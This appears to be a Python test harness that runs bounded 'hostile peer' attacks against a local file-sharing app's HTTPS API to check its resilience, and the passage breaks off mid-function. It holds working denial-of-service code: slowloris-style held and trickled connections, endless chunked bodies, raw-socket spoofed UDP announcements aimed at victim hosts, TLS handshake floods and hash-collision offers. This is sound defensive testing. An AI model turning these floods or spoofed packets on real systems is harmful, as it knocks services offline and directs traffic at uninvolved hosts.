#!/usr/bin/env python3
"""Hostile peers for hostile_peers.sh, run inside the peer namespace against the real app.

  stream     one TLS connection whose chunked body never finishes a line: an endless
             chunk-size line, chunk extension or trailer field, sent as fast as it goes;
  hold       many TLS connections that announce a large JSON body, send one byte of it and
             wait;
  datagrams  spoofed discovery announcements, each from a random source address or from the
             victims given (raw socket, IPv4 and UDP headers built here, fragmented by hand
             when over the MTU);
  idle       plain TCP connections from several source addresses that never say anything;
  big-alias  register calls with a megabyte alias on kept-alive connections, then a session
             offered under it with one small file.
  trickle    a sender that holds the one receive session by trickling a few bytes of its upload
             now and then, while a second sender, from another address, asks for a session
             every few seconds until it gets one;
  oversize   uploads whose body is longer (Content-Length, chunked) or shorter than the size the
             file was announced with.
  ghosts     browsers (one per source address) that ask a sharing app for its files with a
             prepare-download announcing a body they never send, and leave; then a real browser
             asks from another address: is it asked (no answer within a few seconds) or refused?
  cuts       prepare-upload bodies cut by a reset, one connection each: what did the app's log
             grow by?
  handshakes full TLS handshakes from one address, as fast as several processes make them: how
             many the app completed, and how busy its busiest thread was meanwhile.
  victim     the hosts spoofed announcements name: counts the app's calls to them and its UDP
             answers.
  half-offers  many prepare-uploads of --files files each (as our sender writes them), sent up
             to their last two bytes from several addresses and then trickled with blanks above
             the least progress, held --hold s.
  collide    offers whose file ids all share libstdc++'s std::hash, against random ids: how long
             the app takes for each, the longest wait of a normal info call meanwhile, what
             an upload costs afterwards in such a session; then sessions whose names all share
             it, each name sent twice, so the saver keeps a counter for each.

Every loop is bounded by a count and a time. When --pid is given, stream, hold and datagrams
stop early once the app's resident memory passes --cap-mib, so a run cannot take the machine down with
it. Each ends with one line saying what it did; before it, "probe" once the attack is at full
strength (idle: "ready ..." once all are open), when the caller checks on the app."""
import argparse
import concurrent.futures
import http.client
import json
import os
import random
import selectors
import socket
import ssl
import struct
import sys
import time
import urllib.parse

CHECK_EVERY = 0.1  # seconds between looks at the app's memory
CONNECT_SECONDS = 10
OPEN_BATCH = 10  # connections opened side by side by hold
STALL_SECONDS = 2  # a send blocked this long means the app stopped reading
MTU = 1500
IP_HEADER = 20
UDP_HEADER = 8
GROUP = "224.0.0.167"


def tls_context():
    context = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
    context.check_hostname = False
    context.verify_mode = ssl.CERT_NONE
    return context


def rss_mib(pid):
    """The app's VmRSS in MiB, or None once it is gone."""
    if not pid:
        return 0.0
    try:
        with open(f"/proc/{pid}/status") as status:
            for line in status:
                if line.startswith("VmRSS:"):
                    return int(line.split()[1]) / 1024
    except OSError:
        return None
    return None


def say_probe():
    """Tells the caller the attack is at full strength: time to see whether the app answers."""
    print("probe", flush=True)


class Guard:
    """Says when to stop: the time is up, the app passed the memory cap, or it is gone."""

    def __init__(self, pid, cap_mib, seconds):
        self.pid, self.cap, self.deadline = pid, cap_mib, time.monotonic() + seconds
        self.next_look = 0.0
        self.reason = ""

    def stop(self):
        now = time.monotonic()
        if now >= self.deadline:
            self.reason = self.reason or "time up"
            return True
        if now < self.next_look:
            return False
        self.next_look = now + CHECK_EVERY
        rss = rss_mib(self.pid)
        if rss is None:
            self.reason = "the app is gone"
            return True
        if self.pid and rss > self.cap:
            self.reason = f"the app passed the {self.cap} MiB cap ({rss:.0f} MiB)"
            return True
        return False


# ---- stream ---------------------------------------------------------------------------------

STREAM_SHAPES = {
    # after the request header: what opens the line, then what repeats for ever
    "size": (b"1", b"f"),
    "extension": (b"1;", b"a"),
    "trailer": (b"0\r\nX-Filler: ", b"a"),
}


def stream(args):
    opening, filler = STREAM_SHAPES[args.shape]
    header = (f"{args.method} {args.target} HTTP/1.1\r\nHost: {args.host}:{args.port}\r\n"
              "Content-Type: application/json\r\nTransfer-Encoding: chunked\r\n\r\n").encode()
    block = filler * (64 * 1024)
    raw = socket.create_connection((args.host, args.port), timeout=CONNECT_SECONDS)
    conn = tls_context().wrap_socket(raw)
    conn.settimeout(STALL_SECONDS)
    guard = Guard(args.pid, args.cap_mib, args.seconds)
    started = time.monotonic()
    sent = 0
    probe_at = started + args.seconds / 2
    try:
        conn.sendall(header + opening)
        while not guard.stop():
            conn.sendall(block)
            sent += len(block)
            if probe_at and time.monotonic() >= probe_at:
                say_probe()
                probe_at = 0
    except socket.timeout:
        # The app stopped reading: keep the connection open (that is still the attack) until
        # the time is up.
        guard.reason = (f"the app stopped reading (a send waited {STALL_SECONDS} s, "
                        f"{time.monotonic() - started:.1f} s in)")
        while time.monotonic() < guard.deadline and rss_mib(args.pid) is not None:
            if probe_at and time.monotonic() >= probe_at:
                say_probe()
                probe_at = 0
            time.sleep(CHECK_EVERY)
    except (OSError, ssl.SSLError) as error:
        guard.reason = f"the app closed the connection ({error.__class__.__name__})"
    elapsed = time.monotonic() - started
    conn.close()
    print(f"sent {sent / 1048576:.0f} MiB of an unfinished {args.shape} line in {elapsed:.1f} s "
          f"({sent / 1048576 / max(elapsed, 1e-3):.0f} MiB/s); stopped: {guard.reason}", flush=True)


# ---- hold -----------------------------------------------------------------------------------

def hold(args):
    header = (f"POST {args.target} HTTP/1.1\r\nHost: {args.host}:{args.port}\r\n"
              f"Content-Type: application/json\r\nContent-Length: {args.length}\r\n\r\n{{").encode()
    guard = Guard(args.pid, args.cap_mib, args.seconds + args.hold)
    context = tls_context()
    # Spread over many addresses: one address may hold only a few dozen connections.
    sources = args.sources.split(",") if args.sources else [""]

    def open_one(i):
        try:
            raw = socket.create_connection((args.host, args.port), timeout=CONNECT_SECONDS,
                                           source_address=(sources[i % len(sources)], 0))
            conn = context.wrap_socket(raw)
            conn.sendall(header)
            return conn
        except (OSError, ssl.SSLError):
            return None

    opened, failed = [], 0
    started = time.monotonic()
    # A few at a time, looking at the app's memory between batches.
    with concurrent.futures.ThreadPoolExecutor(OPEN_BATCH) as pool:
        for first in range(0, args.count, OPEN_BATCH):
            if guard.stop():
                break
            for conn in pool.map(open_one, range(first, min(first + OPEN_BATCH, args.count))):
                if conn is None:
                    failed += 1
                else:
                    opened.append(conn)
    open_seconds = time.monotonic() - started
    say_probe()
    # Hold them, well inside the server's no-progress limit, unless the guard says stop.
    hold_until = time.monotonic() + args.hold
    while time.monotonic() < hold_until and not guard.stop():
        time.sleep(CHECK_EVERY)
    closed_by_app = 0
    for conn in opened:
        conn.setblocking(False)
        try:
            if conn.recv(1) == b"":
                closed_by_app += 1
        except (ssl.SSLWantReadError, BlockingIOError):
            pass
        except (OSError, ssl.SSLError):
            closed_by_app += 1
        conn.close()
    reason = guard.reason if guard.reason and guard.reason != "time up" else "held to the end"
    print(f"opened {len(opened)} of {args.count} connections announcing {args.length} bytes in "
          f"{open_seconds:.1f} s ({failed} failed), held {args.hold} s; {closed_by_app} already "
          f"closed by the app; stopped: {reason}", flush=True)


# ---- datagrams ------------------------------------------------------------------------------

def random_source(rng, avoid_prefix):
    # Any unicast address the kernel will not drop as a martian, and none of our own subnet.
    while True:
        first = rng.randint(1, 223)
        if first in (10, 127):
            continue
        address = f"{first}.{rng.randint(0, 255)}.{rng.randint(0, 255)}.{rng.randint(1, 254)}"
        if not address.startswith(avoid_prefix):
            return address


def ip_packets(source, destination, payload, port, rng):
    """IPv4 packets (fragments past the MTU) carrying one UDP datagram; the kernel fills in
    the IP checksum. The UDP checksum is left at 0, which IPv4 allows."""
    udp = struct.pack("!HHHH", rng.randint(32768, 60999), port, UDP_HEADER + len(payload), 0)
    data = udp + payload
    ident = rng.randint(1, 65535)
    src, dst = socket.inet_aton(source), socket.inet_aton(destination)
    room = (MTU - IP_HEADER) // 8 * 8
    packets = []
    for offset in range(0, len(data), room):
        piece = data[offset:offset + room]
        more = 0x2000 if offset + room < len(data) else 0
        header = struct.pack("!BBHHHBBH4s4s", 0x45, 0, IP_HEADER + len(piece), ident,
                             more | (offset // 8), 64, socket.IPPROTO_UDP, 0, src, dst)
        packets.append(header + piece)
    return packets


def datagrams(args):
    rng = random.Random()
    sender = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    sender.setsockopt(socket.SOL_IP, socket.IP_HDRINCL, 1)
    sender.setsockopt(socket.SOL_SOCKET, socket.SO_SNDBUF, 4 * 1024 * 1024)
    targets = args.targets.split(",")
    avoid = args.host.rsplit(".", 1)[0] + "."
    alias = "same" if args.alias_length <= 0 else "x" * args.alias_length
    # With --sources the announcements name those victims (in turn) instead of random hosts.
    victims = [v for v in args.sources.split(",") if v]
    announced_port = args.announce_port or args.port

    def source():
        return victims[(sent + failed) % len(victims)] if victims else random_source(rng, avoid)

    def announcement():
        return json.dumps({"alias": alias, "fingerprint": os.urandom(32).hex(),
                           "port": announced_port, "protocol": args.protocol,
                           "announcement": True}).encode()

    size = len(announcement())
    started = time.monotonic()
    # Spread over the time allowed: a burst the receive queue cannot hold would mostly be
    # dropped by the kernel and never reach the app.
    per_second = args.count / max(args.seconds * 0.9, 0.1)
    guard = Guard(args.pid, args.cap_mib, args.seconds)
    sent = failed = 0
    probe_at = started + args.seconds / 2
    while sent + failed < args.count and not guard.stop():
        if probe_at and time.monotonic() >= probe_at:
            say_probe()
            probe_at = 0
        due = min(args.count, int((time.monotonic() - started) * per_second) + 1)
        while sent + failed < due:
            body = announcement()
            target = targets[(sent + failed) % len(targets)]
            try:
                for packet in ip_packets(source(), target, body, args.port, rng):
                    sender.sendto(packet, (target, 0))
                sent += 1
            except OSError:
                failed += 1
        time.sleep(0.002)
    elapsed = time.monotonic() - started
    sender.close()
    print(f"sent {sent} spoofed announcements ({size} bytes each, to {' and '.join(targets)}) "
          f"in {elapsed:.1f} s, {failed} failed to send; stopped: "
          f"{guard.reason or 'all sent'}", flush=True)


# ---- victim -----------------------------------------------------------------------------------

def victim(args):
    """Stands in for the hosts spoofed announcements name: counts the TCP connections the app
    opens to each --listen address:port (and whether each spoke TLS or plain text), and the
    app's UDP answers (its announcements with both flags false) to the group and the
    broadcast address, for --seconds; then one line with the counts."""
    listeners = {}
    selector = selectors.DefaultSelector()
    for victim in args.listen.split(","):
        host, port = victim.rsplit(":", 1)
        server = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        server.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
        server.bind((host, int(port)))
        server.listen(1024)
        server.setblocking(False)
        selector.register(server, selectors.EVENT_READ, ("accept", victim))
        listeners[victim] = {"times": [], "tls": 0, "plain": 0}
    answers = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    answers.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    answers.bind(("0.0.0.0", args.port))
    answers.setsockopt(socket.IPPROTO_IP, socket.IP_ADD_MEMBERSHIP,
                       socket.inet_aton(GROUP) + socket.inet_aton("0.0.0.0"))
    answers.setblocking(False)
    selector.register(answers, selectors.EVENT_READ, ("udp", None))
    udp_answers = 0
    started = time.monotonic()
    print("ready", flush=True)
    while time.monotonic() - started < args.seconds:
        for key, _ in selector.select(timeout=0.1):
            kind, victim = key.data
            if kind == "udp":
                try:
                    payload, sender = key.fileobj.recvfrom(65536)
                except BlockingIOError:
                    continue
                try:
                    message = json.loads(payload)
                except ValueError:
                    continue
                if sender[0] == args.host and message.get("announcement") is False:
                    udp_answers += 1
            elif kind == "accept":
                try:
                    conn, _ = key.fileobj.accept()
                except BlockingIOError:
                    continue
                listeners[victim]["times"].append(time.monotonic() - started)
                conn.setblocking(False)
                selector.register(conn, selectors.EVENT_READ, ("first", victim))
            else:  # the first bytes of an accepted connection tell TLS from plain text
                try:
                    first = key.fileobj.recv(1)
                except OSError:
                    first = b""
                if first:
                    listeners[victim]["tls" if first == b"\x16" else "plain"] += 1
                selector.unregister(key.fileobj)
                key.fileobj.close()
    parts = []
    for victim, seen in listeners.items():
        times = seen["times"]
        peak = max((sum(1 for t in times if w <= t < w + 1) for w in range(int(args.seconds) + 1)),
                   default=0)
        parts.append(f"{victim}: {len(times)} connections (peak {peak}/s; {seen['tls']} TLS, "
                     f"{seen['plain']} plain text)")
    print(f"victim: {'; '.join(parts)}; UDP answers from the app: {udp_answers}", flush=True)


# ---- big-alias ------------------------------------------------------------------------------

def post_json(conn, path, payload):
    """POSTs one JSON body on a kept-alive connection; the status and the answer's JSON."""
    conn.request("POST", path, payload, {"Content-Type": "application/json"})
    answer = conn.getresponse()
    body = answer.read()
    try:
        return answer.status, json.loads(body)
    except ValueError:
        return answer.status, None


def big_alias(args):
    """Register calls carrying an alias of --alias-bytes, one after another on kept-alive
    connections; then a session offered under the same alias, with one small file sent."""
    alias = "x" * args.alias_bytes
    register = json.dumps({"alias": alias, "fingerprint": "big-alias"}).encode()
    guard = Guard(args.pid, args.cap_mib, args.seconds)
    context = tls_context()
    answers, conn, sent = {}, None, 0
    started = time.monotonic()
    while sent < args.count and not guard.stop():
        if conn is None:
            conn = http.client.HTTPSConnection(args.host, args.port, context=context,
                                               timeout=CONNECT_SECONDS)
        try:
            status, _ = post_json(conn, "/api/skiffline/v2/register", register)
        except (OSError, http.client.HTTPException) as error:
            status = error.__class__.__name__
            conn.close()
            conn = None
        answers[status] = answers.get(status, 0) + 1
        sent += 1
        if sent == args.count // 2:
            say_probe()
    elapsed = time.monotonic() - started
    session = "not tried"
    try:
        conn = conn or http.client.HTTPSConnection(args.host, args.port, context=context,
                                                   timeout=CONNECT_SECONDS)
        offer = {"info": {"alias": alias, "fingerprint": "big-alias"},
                 "files": {"f1": {"id": "f1", "fileName": "big-alias.txt", "size": 5,
                                  "fileType": "text/plain"}}}
        status, answer = post_json(conn, "/api/skiffline/v2/prepare-upload",
                                   json.dumps(offer).encode())
        session = f"prepare {status}"
        if status == 200 and answer:
            query = (f"sessionId={answer['sessionId']}&fileId=f1"
                     f"&token={answer['files']['f1']}")
            conn.request("POST", f"/api/skiffline/v2/upload?{query}", b"hello",
                         {"Content-Type": "application/octet-stream"})
            upload = conn.getresponse()
            upload.read()
            session += f", upload {upload.status}"
    except (OSError, http.client.HTTPException, KeyError) as error:
        session += f" ({error.__class__.__name__})"
    if conn:
        conn.close()
    print(f"sent {sent} register calls with a {args.alias_bytes}-byte alias in {elapsed:.1f} s "
          f"(answers: {answers}); a session under the same alias: {session}; stopped: "
          f"{guard.reason or 'all sent'}", flush=True)


# ---- idle -----------------------------------------------------------------------------------

def idle(args):
    sources = args.sources.split(",")
    pending, failed = [], 0
    for i in range(args.count):
        s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        try:
            s.bind((sources[i % len(sources)], 0))
            s.setblocking(False)
            s.connect_ex((args.host, args.port))
            pending.append(s)
        except OSError:
            failed += 1
            s.close()
    # The kernel completes the handshake even when the app cannot accept: a full accept
    # queue is what a locked-out server looks like from here.
    deadline = time.monotonic() + CONNECT_SECONDS
    connected, waiting = [], set(pending)
    with selectors.DefaultSelector() as selector:
        for s in pending:
            selector.register(s, selectors.EVENT_WRITE)
        while waiting and time.monotonic() < deadline:
            for key, _ in selector.select(0.2):
                s = key.fileobj
                selector.unregister(s)
                waiting.discard(s)
                if s.getsockopt(socket.SOL_SOCKET, socket.SO_ERROR) == 0:
                    connected.append(s)
                else:
                    failed += 1
                    s.close()
    print(f"ready: {len(connected)} of {args.count} idle connections open from "
          f"{len(sources)} addresses ({failed} failed, {len(waiting)} still connecting)", flush=True)
    # Held until the caller ends us, or the time runs out.
    deadline = time.monotonic() + args.seconds
    while time.monotonic() < deadline:
        time.sleep(CHECK_EVERY)
    for s in connected + list(waiting):
        s.close()


# ---- trickle and oversize ----------------------------------------------------------------------

def prepare_upload(args, source, name, size):
    """Opens a session for one file; (status, sessionId, fileId, token) of the answer."""
    body = json.dumps({"info": {"alias": f"bench-{source or 'peer'}", "fingerprint": os.urandom(8).hex()},
                       "files": {"f1": {"id": "f1", "fileName": name, "size": size,
                                        "fileType": "application/octet-stream"}}}).encode()
    status, answer = exchange(args, source, "POST", "/api/skiffline/v2/prepare-upload", body)
    if status != 200:
        return status, None, None, None
    parsed = json.loads(answer)
    return status, parsed["sessionId"], "f1", parsed["files"]["f1"]


def open_tls(args, source):
    raw = socket.create_connection((args.host, args.port), timeout=CONNECT_SECONDS,
                                   source_address=(source, 0) if source else None)
    return tls_context().wrap_socket(raw)


def read_answer(conn, seconds=STALL_SECONDS * 5):
    """(status, body) of the answer on conn; status 0 when none came."""
    conn.settimeout(seconds)
    data = b""
    try:
        while b"\r\n\r\n" not in data:
            piece = conn.recv(65536)
            if not piece:
                break
            data += piece
        head, _, body = data.partition(b"\r\n\r\n")
        length = 0
        for line in head.split(b"\r\n")[1:]:
            name, _, value = line.partition(b":")
            if name.strip().lower() == b"content-length":
                length = int(value)
        while len(body) < length:
            piece = conn.recv(65536)
            if not piece:
                break
            body += piece
        return int(head.split()[1]), body.decode(errors="replace")
    except (OSError, ssl.SSLError, ValueError, IndexError):
        return 0, ""


def exchange(args, source, method, target, body, seconds=STALL_SECONDS * 5):
    conn = open_tls(args, source)
    try:
        conn.settimeout(seconds)
        conn.sendall(f"{method} {target} HTTP/1.1\r\nHost: {args.host}\r\nConnection: close\r\n"
                     f"Content-Type: application/json\r\nContent-Length: {len(body)}\r\n\r\n"
                     .encode() + body)
        return read_answer(conn, seconds)
    finally:
        conn.close()


def upload_target(session_id, file_id, token):
    return f"/api/skiffline/v2/upload?sessionId={session_id}&fileId={file_id}&token={token}"


def closed_by_peer(conn):
    conn.setblocking(False)
    try:
        return conn.recv(1) == b""
    except (ssl.SSLWantReadError, BlockingIOError):
        return False
    except (OSError, ssl.SSLError):
        return True
    finally:
        conn.setblocking(True)


def trickle(args):
    hog, other = args.sources.split(",")[0], ""
    status, session_id, file_id, token = prepare_upload(args, hog, "hog.bin", args.length)
    if status != 200:
        print(f"the trickler got no session: {status}", flush=True)
        return
    conn = open_tls(args, hog)
    conn.sendall(f"POST {upload_target(session_id, file_id, token)} HTTP/1.1\r\nHost: {args.host}\r\n"
                 f"Content-Length: {args.length}\r\n\r\n".encode())
    started = time.monotonic()
    deadline = started + args.seconds
    next_trickle, next_ask = started, started + args.retry
    trickled = sends = refused = 0
    first_refused = got_in = cut_at = None
    while time.monotonic() < deadline and (got_in is None or cut_at is None):
        now = time.monotonic()
        if cut_at is None and now >= next_trickle:
            try:
                conn.sendall(b"t" * args.bytes)
                trickled += args.bytes
                sends += 1
            except (OSError, ssl.SSLError):
                cut_at = now - started
            next_trickle = now + args.every
        if cut_at is None and closed_by_peer(conn):
            cut_at = now - started
        if got_in is None and now >= next_ask:
            status, other_session, other_file, other_token = prepare_upload(args, other, "next.txt", 4)
            if status == 200:
                got_in = now - started
                exchange(args, other, "POST", upload_target(other_session, other_file, other_token),
                         b"next")
            else:
                refused += 1
                first_refused = first_refused if first_refused is not None else now - started
            next_ask = now + args.retry
        time.sleep(CHECK_EVERY)
    conn.close()
    held = f"cut after {cut_at:.0f} s" if cut_at is not None else f"not cut within {args.seconds:.0f} s"
    waited = (f"got in {got_in - first_refused:.0f} s after its first 409" if got_in is not None and
              first_refused is not None else
              f"got in at once ({got_in:.0f} s)" if got_in is not None else "never got in")
    print(f"trickler: {trickled} bytes in {sends} sends of {args.bytes} every {args.every:.0f} s, "
          f"{held}; the other sender (asking every {args.retry:.0f} s): {refused} times 409, "
          f"{waited}", flush=True)


OVERSIZE_CASES = [
    # name, announced size, bytes sent, chunked
    ("longer, Content-Length", 1, 5 * 1024 * 1024, False),
    ("longer, chunked", 1, 5 * 1024 * 1024, True),
    ("shorter, Content-Length", 5 * 1024 * 1024, 1, False),
]


def send_body(conn, size, chunked):
    """Sends size bytes as the body; False when the app closed the connection first."""
    piece = b"x" * (64 * 1024)
    sent = 0
    try:
        while sent < size:
            n = min(len(piece), size - sent)
            conn.sendall(b"%x\r\n" % n + piece[:n] + b"\r\n" if chunked else piece[:n])
            sent += n
        if chunked:
            conn.sendall(b"0\r\n\r\n")
        return True
    except (OSError, ssl.SSLError):
        return False


def oversize(args):
    for name, announced, size, chunked in OVERSIZE_CASES:
        status, session_id, file_id, token = prepare_upload(args, "", "oversize.bin", announced)
        if status != 200:
            print(f"{name}: no session ({status})", flush=True)
            continue
        conn = open_tls(args, "")
        framing = "Transfer-Encoding: chunked" if chunked else f"Content-Length: {size}"
        conn.sendall(f"POST {upload_target(session_id, file_id, token)} HTTP/1.1\r\n"
                     f"Host: {args.host}\r\n{framing}\r\n\r\n".encode())
        whole = send_body(conn, size, chunked)
        status, body = read_answer(conn)
        conn.close()
        print(f"{name}: announced {announced} bytes, sent {size}"
              f"{'' if whole else ' (the app closed the connection before all was sent)'}; "
              f"answer {status or 'none'} {body}", flush=True)


# ---- ghosts, cuts and handshakes ---------------------------------------------------------------

def reset_close(conn):
    """Closes with a reset (SO_LINGER 0), as a peer that vanishes mid-body does."""
    try:
        conn.setsockopt(socket.SOL_SOCKET, socket.SO_LINGER, struct.pack("ii", 1, 0))
    except OSError:
        pass
    conn.close()


def ghosts(args):
    sources = args.sources.split(",")[: args.count]
    header = (f"POST /api/skiffline/v2/prepare-download HTTP/1.1\r\nHost: {args.host}\r\n"
              f"Content-Type: application/json\r\nContent-Length: {args.length}\r\n\r\n").encode()
    left = 0
    for source in sources:
        try:
            conn = open_tls(args, source)
            conn.sendall(header)
            time.sleep(0.2)  # the app takes the header and asks its user
            conn.close()
            left += 1
        except (OSError, ssl.SSLError):
            pass
    time.sleep(1)
    started = time.monotonic()
    conn = open_tls(args, "")
    conn.sendall(f"POST /api/skiffline/v2/prepare-download HTTP/1.1\r\nHost: {args.host}\r\n"
                 "Content-Length: 0\r\nConnection: close\r\n\r\n".encode())
    status, body = read_answer(conn, seconds=args.hold)
    seconds = time.monotonic() - started
    conn.close()
    if status == 0:
        what = f"no answer within {args.hold:.0f} s: it waits on its question"
    else:
        what = f"{status} {body.strip()[:60]} in {seconds:.3f} s"
    print(f"{left} ghosts asked (Content-Length {args.length}, no body) and left; a real browser "
          f"then got: {what}", flush=True)


def cuts(args):
    body = json.dumps({"info": {"alias": "cut", "fingerprint": "cut"}, "files": {}}).encode()
    header = (f"POST /api/skiffline/v2/prepare-upload HTTP/1.1\r\nHost: {args.host}\r\n"
              f"Content-Type: application/json\r\nContent-Length: {len(body) + 1000}\r\n\r\n"
              ).encode()
    guard = Guard(args.pid, args.cap_mib, args.seconds)
    done = 0
    started = time.monotonic()
    sources = args.sources.split(",")
    tries = 0
    while done < args.count and not guard.stop():
        tries += 1
        try:
            conn = open_tls(args, sources[tries % len(sources)])
            conn.sendall(header + body)
            time.sleep(0.01)  # the app reads what came, then the reset breaks the rest off
            reset_close(conn)
            done += 1
        except (OSError, ssl.SSLError):
            pass
    print(f"cuts {done} prepare-upload bodies cut by a reset in {time.monotonic() - started:.1f} s "
          f"from {len(sources)} addresses ({tries - done} connections refused)", flush=True)


def handshake_worker(args, until, results):
    context = tls_context()
    made = refused = 0
    while time.monotonic() < until:
        try:
            raw = socket.create_connection((args.host, args.port), timeout=CONNECT_SECONDS,
                                           source_address=(args.sources, 0))
            try:
                context.wrap_socket(raw).close()
                made += 1
            except (OSError, ssl.SSLError):
                refused += 1
                raw.close()
        except OSError:
            refused += 1
    results.put((made, refused))


def busiest_thread_ticks(pid):
    """utime + stime of each thread of the app, by thread id."""
    ticks = {}
    for tid in os.listdir(f"/proc/{pid}/task"):
        try:
            with open(f"/proc/{pid}/task/{tid}/stat") as stat:
                fields = stat.read().rsplit(")", 1)[1].split()
            ticks[tid] = int(fields[11]) + int(fields[12])
        except (OSError, IndexError, ValueError):
            pass
    return ticks


def handshakes(args):
    import multiprocessing
    results = multiprocessing.Queue()
    before = busiest_thread_ticks(args.pid)
    started = time.monotonic()
    until = started + args.seconds
    workers = [multiprocessing.Process(target=handshake_worker, args=(args, until, results))
               for _ in range(args.count)]
    for worker in workers:
        worker.start()
    time.sleep(args.seconds / 2)
    say_probe()
    made = refused = 0
    for _ in workers:
        m, r = results.get(timeout=args.seconds + 30)
        made += m
        refused += r
    for worker in workers:
        worker.join()
    seconds = time.monotonic() - started
    after = busiest_thread_ticks(args.pid)
    hz = os.sysconf("SC_CLK_TCK")
    busiest = max((after.get(t, 0) - before.get(t, 0) for t in after), default=0) / hz
    print(f"handshakes from {args.sources} by {args.count} processes: {made} completed "
          f"({made / seconds:.0f}/s), {refused} refused, in {seconds:.1f} s; the app's busiest thread "
          f"{100 * busiest / seconds:.0f} % of a core", flush=True)
# ---- half-offers ----------------------------------------------------------------------------

TRICKLE_EVERY_SECONDS = 30  # blanks on each held offer, above the server's least progress
SETTLE_SECONDS = 3  # for the app to read what was sent before the offers are counted
TRICKLE_PIECE = 1100


def offer_text(files):
    """A prepare-upload of `files` files as our own sender writes it (UUID ids, MIME types),
    with names of 12 characters: 100,000 of them stay below 16 MiB, which older receivers read."""
    parts = ['{"info":{"alias":"Half","version":"2.1","deviceModel":"x","deviceType":"headless",'
             '"fingerprint":"half-offers","port":53317,"protocol":"https","download":false},'
             '"files":{']
    for i in range(files):
        file_id = f"c0ffee00-0000-4000-8000-{i:012d}"
        name = f"s{i:07d}.dat"
        parts.append(("," if i else "") + f'"{file_id}":{{"id":"{file_id}","fileName":"{name}",'
                     f'"size":{i},"fileType":"application/octet-stream"}}')
    parts.append("}}")
    return "".join(parts).encode()


def half_offers(args):
    body = offer_text(args.files)
    # Room for the blanks to come; the last two bytes are never sent.
    length = len(body) + 64 * 1024
    header = (f"POST /api/skiffline/v2/prepare-upload HTTP/1.1\r\nHost: {args.host}:{args.port}\r\n"
              f"Content-Type: application/json\r\nContent-Length: {length}\r\n\r\n").encode()
    guard = Guard(args.pid, args.cap_mib, args.seconds + args.hold)
    context = tls_context()
    sources = args.sources.split(",") if args.sources else [""]
    refused = {}

    def send_one(i):
        conn = None
        try:
            raw = socket.create_connection((args.host, args.port), timeout=CONNECT_SECONDS,
                                           source_address=(sources[i % len(sources)], 0))
            raw.settimeout(args.seconds)
            conn = context.wrap_socket(raw)
            conn.sendall(header)
            view = memoryview(body)[:-2]
            for at in range(0, len(view), 256 * 1024):
                if guard.stop():
                    break
                conn.sendall(view[at:at + 256 * 1024])
            return conn, ""
        except (OSError, ssl.SSLError):
            answer = b""
            try:
                conn.settimeout(1)
                answer = conn.recv(256)
            except (OSError, ssl.SSLError, AttributeError):
                pass
            if conn is not None:
                conn.close()
            return None, answer.split(b" ")[1].decode() if answer.startswith(b"HTTP/") else "reset"

    started = time.monotonic()
    held = []
    with concurrent.futures.ThreadPoolExecutor(args.count) as pool:
        for conn, why in pool.map(send_one, range(args.count)):
            if conn is not None:
                held.append(conn)
            else:
                refused[why] = refused.get(why, 0) + 1
    sent_seconds = time.monotonic() - started
    # The app may refuse an offer after its last byte was sent, once it has read that far.
    time.sleep(SETTLE_SECONDS)
    for conn in list(held):
        conn.setblocking(False)
        answer = b""
        try:
            answer = conn.recv(256) or b"closed"
        except (ssl.SSLWantReadError, BlockingIOError):
            continue
        except (OSError, ssl.SSLError):
            answer = b"reset"
        why = answer.split(b" ")[1].decode() if answer.startswith(b"HTTP/") else answer.decode()
        refused[why + " (late)"] = refused.get(why + " (late)", 0) + 1
        held.remove(conn)
        conn.close()
    for conn in held:
        conn.setblocking(True)
    rss_held = rss_mib(args.pid)
    held_count = len(held)
    say_probe()
    hold_until = time.monotonic() + args.hold
    next_trickle = time.monotonic() + TRICKLE_EVERY_SECONDS
    cut = 0
    while time.monotonic() < hold_until and not guard.stop() and held:
        if time.monotonic() >= next_trickle:
            next_trickle += TRICKLE_EVERY_SECONDS
            for conn in list(held):
                try:
                    conn.sendall(b" " * TRICKLE_PIECE)
                except (OSError, ssl.SSLError):
                    cut += 1
                    held.remove(conn)
                    conn.close()
        time.sleep(CHECK_EVERY)
    rss_end = rss_mib(args.pid)
    for conn in held:
        conn.close()
    reason = guard.reason if guard.reason and guard.reason != "time up" else "held to the end"
    answers = ", ".join(f"{count} {why}" for why, count in sorted(refused.items())) or "none"
    print(f"{args.count} offers of {args.files} files ({len(body)} bytes) from {len(sources)} "
          f"addresses sent up to their last two bytes in {sent_seconds:.1f} s; refused early: "
          f"{answers}; held by the app {held_count}, its RSS with them {rss_held:.0f} MiB; cut by "
          f"the app while trickled: {cut}, still held after {args.hold:.0f} s: {len(held)} (RSS "
          f"{rss_end or 0:.0f} MiB); "
          f"stopped: {reason}", flush=True)
# ---- collide ----------------------------------------------------------------------------------

PREPARE = "/api/skiffline/v2/prepare-upload"


def app_cpu_seconds(pid):
    """User and system time the app has used so far, in seconds (0 without --pid)."""
    if not pid:
        return 0.0
    try:
        with open(f"/proc/{pid}/stat") as stat:
            fields = stat.read().rpartition(")")[2].split()
        return (int(fields[11]) + int(fields[12])) / os.sysconf("SC_CLK_TCK")
    except (OSError, ValueError, IndexError):
        return 0.0


class InfoProbe:
    """Normal info calls, one after another on a kept-alive connection, made by a process of
    their own (so that this one's work does not delay them): the longest any of them waited
    within a stretch of time is the longest the loop was held."""

    def __init__(self, args):
        import subprocess
        import tempfile
        self.out = tempfile.NamedTemporaryFile("r", suffix=".probe")
        self.process = subprocess.Popen(
            [sys.executable, os.path.abspath(__file__), "info-probe", "--host", args.host,
             "--port", str(args.port), "--seconds", "1800", "--out", self.out.name])
        self.calls = []

    def read(self):
        self.out.seek(0)
        self.calls = [tuple(map(float, line.split())) for line in self.out.read().splitlines()
                      if len(line.split()) == 2]

    def longest_within(self, start, end):
        """Seconds of the longest call that began or was under way between start and end."""
        time.sleep(0.3)  # for the call under way at the end to end and be written
        self.read()
        waits = [done - began for began, done in self.calls if done >= start and began <= end]
        return max(waits, default=0.0)

    def stop(self):
        self.process.terminate()
        self.process.wait(timeout=10)
        self.read()


def info_probe(args):
    """The calls of InfoProbe: "began ended" (CLOCK_MONOTONIC seconds) a line, into --out."""
    deadline = time.monotonic() + args.seconds
    conn = None
    with open(args.out, "w") as out:
